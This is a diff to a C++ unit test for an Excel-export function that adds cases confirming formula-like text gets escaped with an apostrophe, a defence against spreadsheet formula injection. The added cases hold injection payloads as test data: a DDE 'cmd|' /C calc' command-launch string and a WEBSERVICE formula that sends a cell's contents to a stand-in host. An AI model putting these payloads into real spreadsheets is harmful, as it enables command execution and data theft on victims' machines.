@@ -131,6 +131,26 @@ TEST(ExcelMaps, TextsExcelWouldReadAsFormulasGoInAsText)
         {"-.5", false, "-.5"},
         {"abc", false, "abc"},
         {"", false, ""},
+        // A minus goes in bare only before a plain number.
+        {"-2+3+cmd|' /C calc'!A0", false, "'-2+3+cmd|' /C calc'!A0"},
+        {"-1,234.5", false, "-1,234.5"},
+        {"-5-5", false, "'-5-5"},
+        {"-1e3", false, "'-1e3"},
+        {"-", false, "'-"},
+        // A cell the sheet flags as a formula goes in as one only in the sheet's language.
+        {"=cmd|' /C calc'!A0", true, "'=cmd|' /C calc'!A0"},
+        {"=WEBSERVICE(\"http://x/\"&A1)", true, "'=WEBSERVICE(\"http://x/\"&A1)"},
+        {"=HYPERLINK(\"http://x\",\"y\")", true, "'=HYPERLINK(\"http://x\",\"y\")"},
+        {"=A1&B1", true, "'=A1&B1"},
+        {"=SUM(A1:A3", true, "'=SUM(A1:A3"},
+        {"=A1)", true, "'=A1)"},
+        {"=(A1,B1)", true, "'=(A1,B1)"},
+        {"=AAA1", true, "'=AAA1"},
+        {"=A65537", true, "'=A65537"},
+        {"=SUM(A1:A3)+$B$2*(C3-1.5)/2", true, "=SUM(A1:A3)+$B$2*(C3-1.5)/2"},
+        {"=max(a1,b2,3)-MIN(ZZ65536)", true, "=max(a1,b2,3)-MIN(ZZ65536)"},
+        {"=-2*-3", true, "=-2*-3"},
+        {"=AVERAGE(SUM(A1:B2),COUNT(C1:C9))", true, "=AVERAGE(SUM(A1:B2),COUNT(C1:C9))"},
     };
     for (const auto& c : cases) EXPECT_EQ(TextForExcel(c.text, c.formula), c.written) << c.text;
 }
